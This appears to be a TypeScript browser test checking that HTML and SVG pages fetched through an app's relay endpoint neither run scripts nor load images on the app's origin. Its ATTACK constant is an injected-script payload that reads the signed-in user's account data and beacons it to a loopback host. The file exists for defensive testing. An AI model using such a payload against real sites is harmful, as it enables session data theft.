/*
 * Checks that a page fetched through the relay endpoint, and therefore opened on the app's own
 * origin, neither runs its scripts nor loads its images. A loopback host serves an HTML and an SVG
 * page whose content would call back to `/ran` on that host, and such calls are collected in
 * `reports`. The test then looks for traces in two places: that array and the origin's
 * localStorage.
 */
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startServerAndBrowser } from './support/suite';

const suite = startServerAndBrowser();

// A host that serves pages with scripts; a script that runs reports back to it.
let upstream: http.Server;
let base = '';
/**
 * Shared by both cases and never emptied, so a late report from the first would also fail the
 * second.
 */
const reports: string[] = [];

const ATTACK = `
  localStorage.setItem('relayed', 'ran');
  fetch('/api/cloud/auth/me').then((r) => r.text()).then((me) => navigator.sendBeacon('BASE/ran', me));
  new Image().src = 'BASE/ran?img';
`;

beforeAll(async () => {
  upstream = http.createServer((request, response) => {
    if (request.url?.startsWith('/ran')) {
      reports.push(request.url);
      return void response.end();
    }
    // `base` is filled in per request because the port is unknown until the server listens.
    const script = ATTACK.replaceAll('BASE', base);
    if (request.url === '/page.svg') {
      response.writeHead(200, { 'content-type': 'image/svg+xml' });
      return void response.end(`<svg xmlns="http://www.w3.org/2000/svg"><script>${script}</script></svg>`);
    }
    response.writeHead(200, { 'content-type': 'text/html' });
    // The plain `img` tag needs no script, so it shows separately whether the page may load
    // anything.
    response.end(`<!doctype html><html><body><h1>relayed</h1><script>${script}</script><img src="${base}/ran?tag"></body></html>`);
  });
  await new Promise<void>((resolve) => upstream.listen(0, '127.0.0.1', resolve));
  base = `http://127.0.0.1:${(upstream.address() as AddressInfo).port}`;
});
afterAll(async () => {
  upstream.closeAllConnections();
  await new Promise((resolve) => upstream.close(resolve));
});

describe('a relayed page opened on the app\'s origin', () => {
  it.each(['/page.html', '/page.svg'])('%s runs nothing and loads nothing', async (pathname) => {
    const context = await suite.browser.newContext();
    try {
      const page = await context.newPage();
      const response = await page.goto(`${suite.server.origin}/api/relay/fetch?url=${encodeURIComponent(base + pathname)}`);
      // A 200 shows that the page really came through; an error answer would leave `reports` empty
      // as well.
      expect(response?.status()).toBe(200);
      await page.waitForLoadState('load');
      // Time for a script that did run to report back.
      await page.waitForTimeout(300);
      expect(reports).toEqual([]);
      // Storage is shared per origin within a context, so a second page can read what a script in
      // the first would have written.
      const app = await context.newPage();
      await app.goto(`${suite.server.origin}/api/ready`);
      expect(await app.evaluate(() => localStorage.getItem('relayed'))).toBeNull();
      // Shown as the text it is.
      expect(await page.getByText('<script>', { exact: false }).count()).toBe(1);
    } finally {
      await context.close();
    }
  });
});
